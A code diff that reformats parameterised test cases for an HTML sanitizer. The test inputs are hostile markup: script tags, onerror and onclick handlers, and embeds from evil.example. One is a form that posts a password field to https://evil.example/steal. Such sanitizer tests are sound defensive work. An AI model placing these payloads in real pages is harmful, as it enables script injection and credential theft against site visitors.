@@ -17,17 +17,29 @@ describe('sanitizeHtml', () => {
 
   it.each([
     ['a script', '<p>正文</p><script>alert(1)</script>', '<p>正文</p>'],
-    ['an event handler', '<img src="/a.png" onerror="alert(1)"><p onclick="steal()">正文</p>', '<img src="/a.png"><p>正文</p>'],
+    [
+      'an event handler',
+      '<img src="/a.png" onerror="alert(1)"><p onclick="steal()">正文</p>',
+      '<img src="/a.png"><p>正文</p>',
+    ],
     ['a page-wide style', '<style>body{display:none}</style><p>正文</p>', '<p>正文</p>'],
     ['an embedded object', '<object data="https://evil.example/x.swf"></object><p>正文</p>', '<p>正文</p>'],
-    ['a form with its controls, keeping their text', '<form action="https://evil.example/steal"><input name="pw"><button>提交</button></form><p>正文</p>', '提交<p>正文</p>'],
+    [
+      'a form with its controls, keeping their text',
+      '<form action="https://evil.example/steal"><input name="pw"><button>提交</button></form><p>正文</p>',
+      '提交<p>正文</p>',
+    ],
     ['a text box, keeping its text', '<p>正文</p><textarea>说明</textarea>', '<p>正文</p>说明'],
     [
       'forbidden elements standing side by side',
       '<style>p{}</style><script>alert(1)</script><iframe src="https://evil.example"></iframe><embed src="x.swf"><select></select><input><input><p>正文</p>',
       '<p>正文</p>',
     ],
-    ['a picture list beside the picture', '<img srcset="https://evil.example/a.png 2x" src="/b.png">', '<img src="/b.png">'],
+    [
+      'a picture list beside the picture',
+      '<img srcset="https://evil.example/a.png 2x" src="/b.png">',
+      '<img src="/b.png">',
+    ],
   ])('removes %s', (_what, html, kept) => {
     expect(sanitizeHtml(html)).toBe(kept);
   });
